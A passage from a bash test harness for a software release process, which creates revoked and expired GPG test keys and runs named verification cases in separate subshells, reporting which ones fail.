    [ $rc -eq 2 ] || bad "CI given $names: exit $rc: $(cat "$work/ci.log")"
    grep -qE 'empty section name|no section nosuch|named twice' "$work/ci.log" || bad "CI given $names: $(cat "$work/ci.log")"
    echo "CI given $names: $(cat "$work/ci.log")"
  done
}

[ -f "$repo/dist/SHA256SUMS" ] || { echo "failsafe: no release in $repo/dist: run release/make.sh --sign first"; exit 1; }
gpg --batch --armor --export "$key" >"$work/key.asc"
# Keys of the run's own that are no longer good: one revoked (its public
# half with the revocation, in a home of its own, while the first home can
# still sign), one that expired in 2021, having signed in 2020.
revoked=$(own_key revoked never)
cp -a "$work/keys/revoked" "$work/keys/revoked-public"
sed 's/^:-----/-----/' "$work/keys/revoked/openpgp-revocs.d/$revoked.rev" |
  gpg --homedir "$work/keys/revoked-public" --batch --quiet --import 2>/dev/null
gpg --homedir "$work/keys/revoked-public" --batch --armor --export "$revoked" >"$work/keys/revoked.asc"
expired=$(own_key expired 1y 20200101T000000)
cases=(check refusals killed builder broken stopped noqemu publish tampered readme spy usage source ci)
# Cases named after the arguments run alone (after the first check, which
# the tampered copies are compared with).
if [ $# -gt 0 ]; then
  for name; do declare -F "case_$name" >/dev/null || { echo "failsafe: no case $name"; exit 2; }; done
  cases=(check "$@")
fi
failed=()
for name in "${cases[@]}"; do
  # Each case in a process of its own, so that its first failure ends it
  # alone, naming the command that failed where no reason was given.
  (set -e; trap 'echo "line $LINENO failed: $BASH_COMMAND"' ERR; "case_$name") >"$work/case-$name.log" 2>&1 &
  if wait $!; then
    sed "s/^/$name: /" "$work/case-$name.log"
  else
    failed+=("$name")
    echo "$name FAILED:"
    sed 's/^/    /' "$work/case-$name.log"
  fi
done
if [ ${#failed[@]} -gt 0 ]; then
  echo "failsafe: ${#failed[@]} of ${#cases[@]} cases failed: ${failed[*]}"
  exit 1
fi
echo "failsafe: all ${#cases[@]} cases passed"
